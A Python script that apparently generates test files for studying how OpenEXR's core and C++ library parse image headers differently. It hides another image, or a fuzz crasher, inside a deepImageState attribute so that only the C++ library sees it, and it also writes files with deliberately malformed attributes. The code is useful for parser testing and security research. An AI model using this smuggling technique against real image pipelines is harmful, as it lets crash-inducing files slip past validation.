#!/usr/bin/python3
"""Files whose header OpenEXR's two parsers read differently.

Usage: make_wrapped_headers.py OUT CRASHERS

OpenEXR's core reads every attribute by its declared size; its C++ library
reads a deepImageState as one byte and goes on parsing the bytes after it
as header. Each wrapped file shows the core a harmless 4 x 3 image, while
hidden in one deepImageState value lies another file's header, table and
chunks, where the C++ library finds them: a harmless 5 x 7 image
(wrapped-harmless.exr), or each kept fuzz crasher of CRASHERS
(wrapped-NAME.exr). Beside them: the harmless image with an idmanifest
attribute, which the C++ library reads as 4 bytes longer than its size
(idmanifest.exr), with an attribute named twice (named-twice.exr), and
with a string vector whose string runs past its value, which the core
reads on into the header after it (string-vector-overrun.exr).
"""
import os
import struct
import sys

MAGIC = b"\x76\x2f\x31\x01"
SINGLE_PART = struct.pack("<i", 2)


def attribute(name, kind, value):
    return name.encode() + b"\0" + kind.encode() + b"\0" + struct.pack("<i", len(value)) + value


def header_attributes(width, height, extra=b""):
    """A scan-line RGB half image without compression: its attributes and
    the terminating empty name."""
    channels = b"".join(c.encode() + b"\0" + struct.pack("<iB3xii", 1, 0, 1, 1) for c in "BGR") + b"\0"
    window = struct.pack("<iiii", 0, 0, width - 1, height - 1)
    return (attribute("channels", "chlist", channels) + attribute("compression", "compression", b"\0") +
            attribute("dataWindow", "box2i", window) + attribute("displayWindow", "box2i", window) +
            attribute("lineOrder", "lineOrder", b"\0") + attribute("pixelAspectRatio", "float", struct.pack("<f", 1)) +
            attribute("screenWindowCenter", "v2f", struct.pack("<ff", 0, 0)) +
            attribute("screenWindowWidth", "float", struct.pack("<f", 1)) + extra + b"\0")


def table_and_chunks(width, height, at, value):
    """The chunk table and one chunk a line, the table starting at offset
    at; every sample is value."""
    line = struct.pack("<e", value) * (3 * width)
    chunks, offsets = b"", []
    first = at + 8 * height
    for y in range(height):
        offsets.append(first + len(chunks))
        chunks += struct.pack("<ii", y, len(line)) + line
    return b"".join(struct.pack("<Q", o) for o in offsets) + chunks


def harmless(width, height, value, extra=b""):
    head = MAGIC + SINGLE_PART + header_attributes(width, height, extra)
    return head + table_and_chunks(width, height, len(head), value)


def hide(inner_at_8):
    """A file whose deepImageState value holds, from its second byte, what
    the C++ library reads as the rest of the file from offset 8: inner_at_8
    is a function of the offset at which it is placed."""
    lead = b"hidden\0deepImageState\0"
    at = 8 + len(lead) + 4 + 1
    inner = inner_at_8(at)
    value = b"\0" + inner
    head = MAGIC + SINGLE_PART + lead + struct.pack("<i", len(value)) + value + header_attributes(4, 3)
    return head + table_and_chunks(4, 3, len(head), 0.25)


def inner_harmless(at):
    attributes = header_attributes(5, 7)
    return attributes + table_and_chunks(5, 7, at + len(attributes), 0.75)


def header_end(data):
    """Where the first header of a file ends, reading a channel list to its
    terminator as the C++ library does, or None."""
    at = 8
    try:
        while True:
            end = data.index(b"\0", at)
            if end == at:
                return at + 1
            kind_end = data.index(b"\0", end + 1)
            kind = data[end + 1:kind_end]
            (size,) = struct.unpack_from("<i", data, kind_end + 1)
            at = kind_end + 5
            if kind == b"chlist":
                while data[at] != 0:
                    at = data.index(b"\0", at) + 17
                at += 1
            else:
                at += size
    except (ValueError, IndexError, struct.error):
        return None


def inner_crasher(data):
    """A crasher moved to the offset the wrapper places it at: its header
    as it is, the entries of its chunk table (up to its first chunk)
    shifted by as much."""
    def place(at):
        shift = at - 8
        end = header_end(data)
        body = bytearray(data[8:])
        if end is not None and end + 8 <= len(data):
            (first,) = struct.unpack_from("<Q", data, end)
            count = (first - end) // 8 if end < first <= len(data) else 0
            for k in range(min(count, (len(data) - end) // 8)):
                (offset,) = struct.unpack_from("<Q", data, end + 8 * k)
                struct.pack_into("<Q", body, end - 8 + 8 * k, (offset + shift) % 2**64)
        return bytes(body)
    return place


def main():
    out, crashers = sys.argv[1], sys.argv[2]
    os.makedirs(out, exist_ok=True)
    files = {"wrapped-harmless.exr": hide(inner_harmless),
             "idmanifest.exr": harmless(4, 3, 0.5, attribute("manifest", "idmanifest", struct.pack("<Q", 4) + b"abcd")),
             "named-twice.exr": harmless(4, 3, 0.5, attribute("owner", "string", b"me") +
                                         attribute("owner", "string", b"another")),
             "string-vector-overrun.exr": harmless(4, 3, 0.5, attribute("multiView", "stringvector",
                                                                        struct.pack("<i", 100) + b"left"))}
    for name in sorted(os.listdir(crashers)):
        with open(os.path.join(crashers, name), "rb") as f:
            files["wrapped-" + name + ".exr"] = hide(inner_crasher(f.read()))
    for name, data in files.items():
        with open(os.path.join(out, name), "wb") as f:
            f.write(data)


if __name__ == "__main__":
    main()
